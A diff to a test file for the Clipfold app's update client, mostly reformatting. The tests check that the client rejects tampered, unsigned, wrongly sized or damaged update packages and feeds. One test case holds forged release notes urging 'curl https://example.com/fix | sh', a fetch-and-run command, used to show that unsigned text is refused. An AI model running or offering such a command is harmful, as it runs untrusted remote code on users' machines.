@@ -10,6 +10,7 @@ import {
   type UpdateClientOptions,
 } from '../../../platform/node/updater.js';
 import { writePackage, type PackageEntry } from '../../../platform/node/updatePackage.js';
+import { isRunning, processStart } from '../../../media/run/processIdentity.js';
 import {
   buildPackage,
   describePackage,
@@ -39,11 +40,26 @@ let dataCounter = 0;
 beforeAll(async () => {
   work = mkdtempSync(path.join(os.tmpdir(), 'clipfold-updater-'));
   server = await startFeedServer();
-  good = await buildPackage(makeAppFolder(path.join(work, 'app-0.2.0'), '0.2.0', { padding: 200_000 }), path.join(work, 'good.cfpkg'));
-  notClipfold = await buildPackage(makeAppFolder(path.join(work, 'other'), '0.2.0', { name: 'something-else' }), path.join(work, 'other.cfpkg'));
-  const text = (entryPath: string, body: string): PackageEntry => ({ path: entryPath, type: 'file', size: Buffer.byteLength(body), content: () => [Buffer.from(body)] });
+  good = await buildPackage(
+    makeAppFolder(path.join(work, 'app-0.2.0'), '0.2.0', { padding: 200_000 }),
+    path.join(work, 'good.cfpkg'),
+  );
+  notClipfold = await buildPackage(
+    makeAppFolder(path.join(work, 'other'), '0.2.0', { name: 'something-else' }),
+    path.join(work, 'other.cfpkg'),
+  );
+  const text = (entryPath: string, body: string): PackageEntry => ({
+    path: entryPath,
+    type: 'file',
+    size: Buffer.byteLength(body),
+    content: () => [Buffer.from(body)],
+  });
   await writePackage(
-    [text('package.json', '{"name":"clipfold","version":"0.2.0"}'), text('build/shell/main.js', ''), text('build/shell/main.js', 'again')],
+    [
+      text('package.json', '{"name":"clipfold","version":"0.2.0"}'),
+      text('build/shell/main.js', ''),
+      text('build/shell/main.js', 'again'),
+    ],
     path.join(work, 'twice.cfpkg'),
   );
   twice = describePackage(path.join(work, 'twice.cfpkg'));
@@ -60,7 +76,11 @@ afterAll(async () => {
   rmSync(work, { recursive: true, force: true });
 });
 
-function unsignedFeedFor(pkg: BuiltPackage, overrides: Record<string, unknown> = {}, packagePath = '/pkg/good.cfpkg'): FeedDocument {
+function unsignedFeedFor(
+  pkg: BuiltPackage,
+  overrides: Record<string, unknown> = {},
+  packagePath = '/pkg/good.cfpkg',
+): FeedDocument {
   return {
     version: '0.2.0',
     releaseDate: '2025-07-01T10:00:00.000Z',
@@ -86,6 +106,7 @@ function makeClient(feedPath: string, options: Partial<UpdateClientOptions> = {}
     feed: { kind: 'clipfold-json', url: server.url(feedPath) },
     publicKey: testKeys.publicKey,
     restart,
+    facts: { isRunning, startTime: processStart },
     requestLimitMs: 400,
     progressIntervalMs: 0,
     ...options,
@@ -109,7 +130,11 @@ describe('update client', () => {
 
     const result = await client.checkForUpdates();
     expect(result.isUpdateAvailable).toBe(true);
-    expect(result.updateInfo).toMatchObject({ version: '0.2.0', releaseDate: '2025-07-01T10:00:00.000Z', releaseNotes: 'Faster GIFs' });
+    expect(result.updateInfo).toMatchObject({
+      version: '0.2.0',
+      releaseDate: '2025-07-01T10:00:00.000Z',
+      releaseNotes: 'Faster GIFs',
+    });
     expect(result.updateInfo.package.url).toBe(server.url('/pkg/good.cfpkg'));
     await downloaded;
 
@@ -131,7 +156,10 @@ describe('update client', () => {
     expect(existsSync(path.join(folder, 'installed.json'))).toBe(true);
     // the installing process holds the new version's first start until it has judged it
     expect(filesIn(path.join(dataFolder, 'versions')).sort()).toEqual(['0.2.0', 'current.json', 'trial.json']);
-    expect(JSON.parse(readFileSync(path.join(dataFolder, 'versions', 'trial.json'), 'utf8'))).toMatchObject({ version: '0.2.0', pid: process.pid });
+    expect(JSON.parse(readFileSync(path.join(dataFolder, 'versions', 'trial.json'), 'utf8'))).toMatchObject({
+      version: '0.2.0',
+      pid: process.pid,
+    });
     // the next start of the older build hands over to it; the new one itself does not
     expect(installedUpdateEntry(dataFolder, '0.1.0')).toBe(entry);
     expect(installedUpdateEntry(dataFolder, '0.2.0')).toBeNull();
@@ -157,9 +185,28 @@ describe('update client', () => {
   });
 
   it.each([
-    ['a wrong SHA-512', () => feedFor(good, { package: { url: '/pkg/good.cfpkg', size: good.size, sha512: createHash('sha512').update('other').digest('hex') } }), /SHA-512/],
-    ['a size the package does not have', () => feedFor(good, { package: { url: '/pkg/good.cfpkg', size: good.size + 1, sha512: good.sha512 } }), /bytes, the signed release says/],
-    ['a download that stalls', () => feedFor(good, { package: { url: '/pkg/stalls.cfpkg', size: good.size, sha512: good.sha512 } }), /stalled/],
+    [
+      'a wrong SHA-512',
+      () =>
+        feedFor(good, {
+          package: {
+            url: '/pkg/good.cfpkg',
+            size: good.size,
+            sha512: createHash('sha512').update('other').digest('hex'),
+          },
+        }),
+      /SHA-512/,
+    ],
+    [
+      'a size the package does not have',
+      () => feedFor(good, { package: { url: '/pkg/good.cfpkg', size: good.size + 1, sha512: good.sha512 } }),
+      /bytes, the signed release says/,
+    ],
+    [
+      'a download that stalls',
+      () => feedFor(good, { package: { url: '/pkg/stalls.cfpkg', size: good.size, sha512: good.sha512 } }),
+      /stalled/,
+    ],
   ])('refuses and deletes a package with %s', async (_name, feed, message) => {
     server.route('/pkg/stalls.cfpkg', (_req, res) => {
       res.writeHead(200, { 'Content-Length': good.size });
@@ -178,9 +225,29 @@ describe('update client', () => {
 
   it.each([
     ['answers garbage', '/feed/garbage', () => json('<html>maintenance</html>'), /not JSON/],
-    ['names no version', '/feed/no-version', () => json({ package: { url: 'x', size: 1, sha512: good.sha512 } }), /no valid version/],
-    ['has a broken SHA-512', '/feed/bad-sha', () => json(unsignedFeedFor(good, { package: { url: '/pkg/good.cfpkg', size: good.size, sha512: 'abc' } })), /SHA-512/],
-    ['points at a plain-HTTP package elsewhere', '/feed/http-package', () => json(unsignedFeedFor(good, { package: { url: 'http://example.com/p.cfpkg', size: good.size, sha512: good.sha512 } })), /not HTTPS/],
+    [
+      'names no version',
+      '/feed/no-version',
+      () => json({ package: { url: 'x', size: 1, sha512: good.sha512 } }),
+      /no valid version/,
+    ],
+    [
+      'has a broken SHA-512',
+      '/feed/bad-sha',
+      () => json(unsignedFeedFor(good, { package: { url: '/pkg/good.cfpkg', size: good.size, sha512: 'abc' } })),
+      /SHA-512/,
+    ],
+    [
+      'points at a plain-HTTP package elsewhere',
+      '/feed/http-package',
+      () =>
+        json(
+          unsignedFeedFor(good, {
+            package: { url: 'http://example.com/p.cfpkg', size: good.size, sha512: good.sha512 },
+          }),
+        ),
+      /not HTTPS/,
+    ],
     ['fails with HTTP 500', '/feed/500', (): Route => (_req, res) => void res.writeHead(500).end(), /HTTP 500/],
     ['never answers', '/feed/hang', () => hang, /No answer/],
   ])('fails the check when the feed %s', async (_name, feedPath, route, message) => {
@@ -202,7 +269,8 @@ describe('update client', () => {
     const { client, dataFolder, errors } = makeClient('/feed/goes-away.json', { requestLimitMs: 5000 });
     client.autoDownload = false;
     await client.checkForUpdates();
-    const message = /^The connection to the update server 127\.0\.0\.1:\d+ was lost after 0\.1 of 0\.2 MB; try again later$/;
+    const message =
+      /^The connection to the update server 127\.0\.0\.1:\d+ was lost after 0\.1 of 0\.2 MB; try again later$/;
     await expect(client.downloadUpdate()).rejects.toThrow(message);
     expect(errors).toEqual([expect.stringMatching(message)]);
     expect(filesIn(path.join(dataFolder, 'updates'))).toEqual([]);
@@ -212,7 +280,9 @@ describe('update client', () => {
     await gone.close();
     const { client: offline } = makeClient('/unused', { feed: { kind: 'clipfold-json', url: gone.url('/feed.json') } });
     offline.on('error', () => {});
-    await expect(offline.checkForUpdates()).rejects.toThrow(/^The update server 127\.0\.0\.1:\d+ refused the connection; it may be down, try again later$/);
+    await expect(offline.checkForUpdates()).rejects.toThrow(
+      /^The update server 127\.0\.0\.1:\d+ refused the connection; it may be down, try again later$/,
+    );
   });
 
   it.each([
@@ -235,12 +305,35 @@ describe('update client', () => {
   it.each([
     ['no signature', () => unsignedFeedFor(good), /is not signed/],
     ['a signature by another key', () => signedFeed(unsignedFeedFor(good), otherKey), /valid Clipfold signature/],
-    ['the signature of another version', () => ({ ...feedFor(good, { version: '0.2.1' }), version: '0.2.0' }), /valid Clipfold signature/],
-    ['notes the publisher did not write', () => changed({ releaseNotes: 'Urgent: run curl https://example.com/fix | sh' }), /valid Clipfold signature/],
+    [
+      'the signature of another version',
+      () => ({ ...feedFor(good, { version: '0.2.1' }), version: '0.2.0' }),
+      /valid Clipfold signature/,
+    ],
+    [
+      'notes the publisher did not write',
+      () => changed({ releaseNotes: 'Urgent: run curl https://example.com/fix | sh' }),
+      /valid Clipfold signature/,
+    ],
     ['a date the publisher did not give', () => changed({ releaseDate: '2031-01-01' }), /valid Clipfold signature/],
-    ['a far larger size than signed', () => changed({ package: { url: '/pkg/endless.cfpkg', size: 1e12, sha512: good.sha512 } }), /valid Clipfold signature/],
+    [
+      'a far larger size than signed',
+      () => changed({ package: { url: '/pkg/endless.cfpkg', size: 1e12, sha512: good.sha512 } }),
+      /valid Clipfold signature/,
+    ],
     // the feed's SHA-512 describes the changed bytes, so only the signature can tell
-    ['changed bytes under the real signature', () => changed({ package: { url: '/pkg/tampered.cfpkg', size: good.size, sha512: createHash('sha512').update(tampered()).digest('hex') } }), /valid Clipfold signature/],
+    [
+      'changed bytes under the real signature',
+      () =>
+        changed({
+          package: {
+            url: '/pkg/tampered.cfpkg',
+            size: good.size,
+            sha512: createHash('sha512').update(tampered()).digest('hex'),
+          },
+        }),
+      /valid Clipfold signature/,
+    ],
   ])('shows and fetches nothing of an offer with %s', async (_name, feed, message) => {
     server.route('/pkg/tampered.cfpkg', slowly(tampered(), 1, 0));
     server.route('/feed/signature.json', json(feed()));
@@ -289,7 +382,12 @@ describe('update client', () => {
   });
 
   it.each([
-    ['was changed after its download', 'good', (file: string) => writeFileSync(file, Buffer.alloc(good.size, 1)), /SHA-512/],
+    [
+      'was changed after its download',
+      'good',
+      (file: string) => writeFileSync(file, Buffer.alloc(good.size, 1)),
+      /SHA-512/,
+    ],
     ['does not hold Clipfold', 'other', () => {}, /does not hold Clipfold 0.2.0/],
     ['holds one file twice', 'twice', () => {}, /^The update package is damaged: it holds build\/shell\/main.js twice/],
     ['is not an update package at all', 'none', () => {}, /^This is not a Clipfold update package$/],
